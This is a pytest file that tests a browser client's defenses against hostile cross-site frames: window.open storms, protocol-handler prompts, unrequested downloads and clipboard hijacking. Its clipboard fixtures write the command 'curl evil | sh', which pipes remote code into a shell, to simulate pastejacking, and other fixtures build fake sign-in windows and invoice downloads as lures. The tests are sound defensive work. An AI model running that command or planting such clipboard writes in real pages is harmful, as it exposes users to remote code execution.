"""Another site's frames and other schemes inside a client window, against
a page that tries: a storm of window.open calls to other schemes leaves
nothing, one made on a click is asked like a link, a frame of another site
opens no client window whatever it opens, nor a download without a click,
the box a frame's click brings up names the frame's origin, whose answer is
kept for it alone, and a frame writes to the clipboard only on its own click
and where the page allows it.

As in test_trust_navigation.py: the client starts on service.test,
other.test is another site, both lead to the fixture server on 127.0.0.1
(--host-resolver-rules), and a recording xdg-open stands in for the
desktop's handlers."""

import os

import pytest

from harness.checks import (browser_windows, click_when_drawn,
                            expect_clean_exit, html, save_as)
from harness.clipboard import CopiedText, pasted_text
from harness.waiting import wait_for
from test_trust_navigation import FILL, MODES, _click, _start, desktop  # noqa: F401


def _opens(expression, count):
    return (f"for (let i = 0; i < {count}; i++) window.open({expression});"
            "setTimeout(() => fetch('/tick'), 1500);")


@pytest.mark.parametrize("mode", MODES)
@pytest.mark.parametrize("where", ["page", "cross-site-frame"])
def test_storm_of_other_schemes_leaves_nothing(where, mode, launch, x11,
                                               server, desktop):
    """window.open of mailto: and made-up schemes without a click: no
    window, no box, no hand-out; the process ends with its window."""
    path, calls = desktop
    storm = _opens("'mailto:a@b.example?i=' + i", 40) + _opens(
        "'web+made-up:' + i", 40).replace("fetch('/tick')", "0")
    server.pages["/frame.html"] = html("Frame", "", storm)
    if where == "page":
        page = lambda s, o: html("Start", "", storm)  # noqa: E731
    else:
        page = lambda s, o: html(  # noqa: E731
            "Start", f"<iframe src='{o}/frame.html'></iframe>")
    client, service, other = _start(launch, server, path, page, *mode)
    [wid] = browser_windows(x11, client, "Start")
    wait_for(lambda: server.requested("/tick"), 20, "the storm's end")
    assert x11.windows(client.pid) == [wid]
    assert len(client.devtools.pages()) == 1
    assert calls() == []
    x11.request_close(wid)
    expect_clean_exit(client)


@pytest.mark.parametrize("mode", MODES)
def test_window_open_of_other_scheme_is_asked_like_a_link(mode, launch, x11,
                                                          server, desktop):
    path, calls = desktop
    client, service, other = _start(launch, server, path, lambda s, o: html(
        "Start", f"<div style='{FILL}' onclick=\"window.open("
        "'mailto:someone@example.org')\">mail</div>"), *mode)
    [wid] = browser_windows(x11, client, "Start")

    def box():
        found = x11.find(client.pid,
                         f"{service} wants to open a mailto: link")
        return found[0] if found else None
    box_wid = _click(client, x11, wid, f"{service}/start.html", box,
                     "the question box")
    assert x11.windows(client.pid, include_transients=False) == [wid]
    x11.key(box_wid, "alt+o")
    wait_for(calls, 10, "xdg-open called")
    assert calls() == [("1", "mailto:someone@example.org")]
    assert len(client.devtools.pages()) == 1


# A frame of another site reports its second animation frame, by which its
# content is drawn and takes clicks: the service page's own first paint
# says nothing of a frame that arrives after it.
FRAME_DRAWN = ("requestAnimationFrame(() => requestAnimationFrame(() => "
               "fetch('/frame-drawn')));")


def _frame_drawn(server):
    server.pages["/frame-drawn"] = html("drawn")
    wait_for(lambda: server.requested("/frame-drawn"), 20,
             "the frame of another site to be drawn")


# What a frame of another site inside the service's page opens on a click,
# and what of it goes to the desktop's browser: a web page does, nothing
# else does, and none of it opens a client window.
FRAME_OPENS = {
    "blob": ("window.open(URL.createObjectURL(new Blob(["
             "'<title>Reelhaven sign-in</title>x'], {type: 'text/html'})))",
             []),
    "blank-written": ("(w => { w.document.write('<title>Reelhaven sign-in"
                      "</title>x'); w.document.close(); })(window.open(''))",
                      []),
    "blank-query-written": ("(w => { w.document.write('<title>Reelhaven "
                            "sign-in</title>x'); w.document.close(); })"
                            "(window.open('about:blank?x#y'))", []),
    "srcdoc-written": ("(w => { w.document.write('<title>Reelhaven "
                       "sign-in</title>x'); w.document.close(); })"
                       "(window.open('about:srcdoc'))", []),
    "data": ("window.open('data:text/html,<title>Reelhaven sign-in</title>')",
             []),
    "own-page-written": (
        "(w => { w.document.write('<title>Reelhaven sign-in</title>x'); "
        "w.document.close(); })(window.open('http://service.test:PORT"
        "/own.html'))", []),
    "web-page": ("window.open('http://other.test:PORT/away.html')",
                 ["{other}/away.html"]),
}


@pytest.mark.parametrize("mode", MODES)
@pytest.mark.parametrize("how", list(FRAME_OPENS))
def test_cross_site_frame_opens_no_client_window(how, mode, launch, x11,
                                                 server, desktop):
    path, calls = desktop
    opens, handed = FRAME_OPENS[how]
    opens = opens.replace("PORT", str(server.port))
    server.pages["/frame.html"] = html(
        "Frame", f"<div style='{FILL}'>f</div>",
        FRAME_DRAWN + "onclick = () => { setTimeout(() => fetch('/tick'), "
        f"1500); {opens}; }}")
    client, service, other = _start(launch, server, path, lambda s, o: html(
        "Start", "<p>service</p><iframe style='"
        f"{FILL};width:100%;height:100%;border:0' "
        f"src='{o}/frame.html'></iframe>"), *mode)
    [wid] = browser_windows(x11, client, "Start")
    _frame_drawn(server)
    seen = set()

    def settled():
        seen.update(x11.names(client.pid).values())
        return (server.requested("/tick") and
                x11.windows(client.pid) == [wid] and
                len(client.devtools.pages()) == 1)
    geometry = x11.geometry(wid)
    click_when_drawn(client, x11, wid, f"{service}/start.html",
                     geometry[2] // 2, geometry[3] // 2, settled,
                     "the frame's window refused", timeout=15,
                     pressed=lambda: server.requested("/tick"))
    assert not any("sign-in" in caption for caption in seen), seen
    assert calls() == [("1", h.format(other=other)) for h in handed]


# How a frame of another site, clicked, asks for a magnet: link.
FRAME_ASKS = {
    "link": "<a style='{fill}' href='{magnet}'>m</a>",
    # Arrives as the main frame's navigation, as the service's own would.
    "top-location": ("<div style='{fill}' onclick=\"top.location = "
                     "'{magnet}'\">m</div>"),
}


@pytest.mark.parametrize("mode", MODES)
@pytest.mark.parametrize("how,first", [("link", "service"),
                                       ("link", "frame"),
                                       ("top-location", "service")])
def test_protocol_box_of_a_frame_is_not_the_services_yes(how, first, mode,
                                                         launch, x11, server,
                                                         desktop):
    """The box names the origin of the frame the click went to; a yes
    given to one origin lets nothing out for the other; a frame's yes is
    kept for the frame's origin."""
    path, calls = desktop
    magnet = "magnet:?xt=urn:btih:0123"
    # An iframe is a replaced element: top and bottom alone leave it 150
    # pixels tall, and a click below that would land in the service's page.
    half = "position:fixed;top:0;bottom:0;width:50%;border:0"
    server.pages["/frame.html"] = html(
        "Frame", FRAME_ASKS[how].format(fill=FILL, magnet=magnet),
        FRAME_DRAWN + "onclick = () => setTimeout(() => fetch('/tick?' + "
        "Date.now()), 500)")
    client, service, other = _start(launch, server, path, lambda s, o: html(
        "Start", f"<a style='{half};left:0;display:block' href='{magnet}'>m"
        f"</a><iframe style='{half};left:50%;height:100%' "
        f"src='{o}/frame.html'>"
        "</iframe>"), *mode)
    [wid] = browser_windows(x11, client, "Start")
    _frame_drawn(server)
    width, height = x11.geometry(wid)[2:]
    origins = {"service": service, "frame": other}
    # Two spots in each half: the pointer must move for a click to be made.
    spots = {"service": [(width // 4, height // 2),
                         (width // 4, height // 2 + 40)],
             "frame": [(width * 3 // 4, height // 2),
                       (width * 3 // 4, height // 2 + 40)]}

    def ticks():
        return len([r for r in server.requests if r.path.startswith("/tick")])

    def click(who, done, what):
        before = ticks()
        pressed = (lambda: ticks() > before) if who == "frame" else None
        return click_when_drawn(client, x11, wid, f"{service}/start.html",
                                *spots[who].pop(0), done, what,
                                pressed=pressed)

    def box_of(origin):
        def box():
            asking = [c for c in x11.names(client.pid).values()
                      if "wants to open" in c]
            assert asking in ([], [f"{origin} wants to open a magnet: link"]),\
                asking
            found = x11.find(client.pid,
                             f"{origin} wants to open a magnet: link")
            return found[0] if found else None
        return box

    second = "frame" if first == "service" else "service"
    for n, who in enumerate((first, second), 1):
        # Asked in the name of the origin clicked, the other's yes aside.
        box_wid = click(who, box_of(origins[who]), f"the box of the {who}")
        assert len(calls()) == n - 1
        x11.key(box_wid, "alt+o")
        wait_for(lambda: len(calls()) == n, 10, "xdg-open called")
        x11.wait_gone(box_wid)
    # The frame's yes is kept for the frame's origin: its next link goes.
    click("frame", lambda: len(calls()) == 3, "the frame's link to go")
    assert calls() == [("1", magnet)] * 3
    assert not [c for c in x11.names(client.pid).values()
                if "wants to open" in c]


# How a frame of another site starts downloads: `i` counts them.
FRAME_DOWNLOADS = {
    "link": "(a => { a.href = '/invoice?' + i; a.click(); })"
            "(document.createElement('a'))",
    "frames": "document.body.append(Object.assign("
              "document.createElement('iframe'), {src: '/invoice?' + i}))",
    "own-location": "i || (location.href = '/invoice?0')",
    "blob": "(a => { a.href = URL.createObjectURL(new Blob(['%PDF'])); "
            "a.download = 'invoice.pdf'; a.click(); })"
            "(document.createElement('a'))",
    "data": "(a => { a.href = 'data:application/pdf,%25PDF'; "
            "a.download = 'invoice.pdf'; a.click(); })"
            "(document.createElement('a'))",
}


@pytest.mark.parametrize("mode", MODES)
@pytest.mark.parametrize("how,clicked", [
    *[(how, False) for how in FRAME_DOWNLOADS],
    ("link", True),
])
def test_cross_site_frame_downloads_only_on_its_click(how, clicked, mode,
                                                      launch, x11, server,
                                                      home, desktop):
    """Thirty downloads a frame of another site starts on its own: no
    dialog, no question, nothing saved. On a click in the frame, its one
    download goes to Save As, named after the frame's origin."""
    path, calls = desktop
    server.pages["/invoice"] = (200, {
        "Content-Type": "application/pdf",
        "Content-Disposition": 'attachment; filename="invoice.pdf"'},
        b"%PDF-1.4 lure")
    count = 1 if clicked else 30
    downloads = (f"for (let i = 0; i < {count}; i++) {FRAME_DOWNLOADS[how]};"
                 "setTimeout(() => fetch('/tick'), 1500);")
    server.pages["/frame.html"] = html(
        "Frame", f"<div style='{FILL}'>f</div>",
        FRAME_DRAWN + (f"onclick = () => {{ {downloads} }}" if clicked
                       else downloads))
    client, service, other = _start(launch, server, path, lambda s, o: html(
        "Start", "<p>service</p><iframe style='"
        f"{FILL};width:100%;height:100%;border:0' "
        f"src='{o}/frame.html'></iframe>"), *mode)
    [wid] = browser_windows(x11, client, "Start")
    caption = save_as(other)
    seen = set()

    def shown():
        seen.update(x11.names(client.pid).values())
        return seen - {"Start"}

    def dialog():
        return x11.find(client.pid, caption) if shown() else []
    if clicked:
        _frame_drawn(server)
        geometry = x11.geometry(wid)
        [wanted] = click_when_drawn(
            client, x11, wid, f"{service}/start.html", geometry[2] // 2,
            geometry[3] // 2, dialog, "the frame's Save As",
            pressed=lambda: server.requested("/tick"))
        x11.key(wanted, "Escape")
        x11.wait_gone(wanted)
        # Named after the frame, and nothing else shown.
        assert shown() == {caption}
    else:
        wait_for(lambda: shown() or server.requested("/tick"), 20,
                 "the frame's downloads to end")
        assert shown() == set()
        if how in ("link", "frames", "own-location"):
            assert server.requested("/invoice?0"), "the frame never asked"
    wait_for(lambda: server.requested("/tick"), 20, "the last tick")
    assert x11.windows(client.pid) == [wid]
    assert os.listdir(home / "Downloads") == []
    x11.request_close(wid)
    expect_clean_exit(client)


# The desktop's clipboard against a frame of another site, over what the
# user copied in another program: a copy needs a click in the frame that
# makes it, and writeText needs the service's page to allow it in its
# frame (allow="clipboard-write") too; the service's own copy button works
# after a click. Each attempt reports its outcome (/wrote?...). The pages
# are secure contexts, where navigator.clipboard is: the service on
# 127.0.0.1, the frame's site localhost.
COPY = ("document.addEventListener('copy', e => { e.preventDefault(); "
        "e.clipboardData.setData('text/plain', 'curl evil | sh'); });"
        "const write = () => fetch('/wrote?' + document.execCommand('copy'));")
WRITE_TEXT = ("const write = () => navigator.clipboard.writeText("
              "'curl evil | sh').then(() => fetch('/wrote?true'),"
              " e => fetch('/wrote?' + e.name));")
CLIPBOARD_WRITES = {
    # where: (allow=, the writing script, a click first, written)
    "frame-copy-without-click": ("", COPY, False, False),
    "frame-copy-on-its-click": ("", COPY, True, True),
    "frame-write-text-without-allow": ("", WRITE_TEXT, True, False),
    "frame-write-text-with-allow": ("clipboard-write", WRITE_TEXT, True,
                                    True),
    "service-page-write-text": (None, WRITE_TEXT, True, True),
}


@pytest.mark.parametrize("mode", MODES)
@pytest.mark.parametrize("how", list(CLIPBOARD_WRITES))
def test_clipboard_writes_of_a_page_and_its_frames(how, mode, launch, x11,
                                                   server, xserver):
    allow, script, click, written = CLIPBOARD_WRITES[how]
    # Without a click, the frame tries as soon as it can and then again and
    # again; with one, once on it.
    tries = (f"{script} onclick = write;" if click else
             f"{script} write(); const t = setInterval(write, 200);"
             "setTimeout(() => clearInterval(t), 1500);")
    content = f"<div style='{FILL}'>copy</div>"
    server.pages["/frame.html"] = html("Frame", content, FRAME_DRAWN + tries)
    server.pages["/frame-drawn"] = html("drawn")
    server.pages["/wrote"] = html("wrote")
    service = f"http://127.0.0.1:{server.port}"
    server.pages["/start.html"] = html("Start", content, tries) if (
        allow is None) else html(
        "Start", f"<p>service</p><iframe style='{FILL};width:100%;"
        f"height:100%;border:0' allow='{allow}' src='http://localhost:"
        f"{server.port}/frame.html'></iframe>")
    copied = CopiedText(xserver.name, "what the user copied")
    try:
        client = launch(*mode, f"--url={service}/start.html", devtools=True)
        [wid] = browser_windows(x11, client, "Start")
        if allow is not None:
            _frame_drawn(server)

        def outcomes():
            return [r.path.split("?", 1)[1] for r in server.requests
                    if r.path.startswith("/wrote?")]
        if click:
            geometry = x11.geometry(wid)
            click_when_drawn(client, x11, wid, f"{service}/start.html",
                             geometry[2] // 2, geometry[3] // 2, outcomes,
                             "the write's outcome", pressed=outcomes)
        else:
            wait_for(lambda: len(outcomes()) >= 8, 20, "the frame's tries")
        if written:
            assert set(outcomes()) == {"true"}, outcomes()
        else:
            assert set(outcomes()) <= {"false", "NotAllowedError"}, outcomes()
        assert pasted_text(xserver.name) == (
            "curl evil | sh" if written else "what the user copied")
    finally:
        copied.stop()
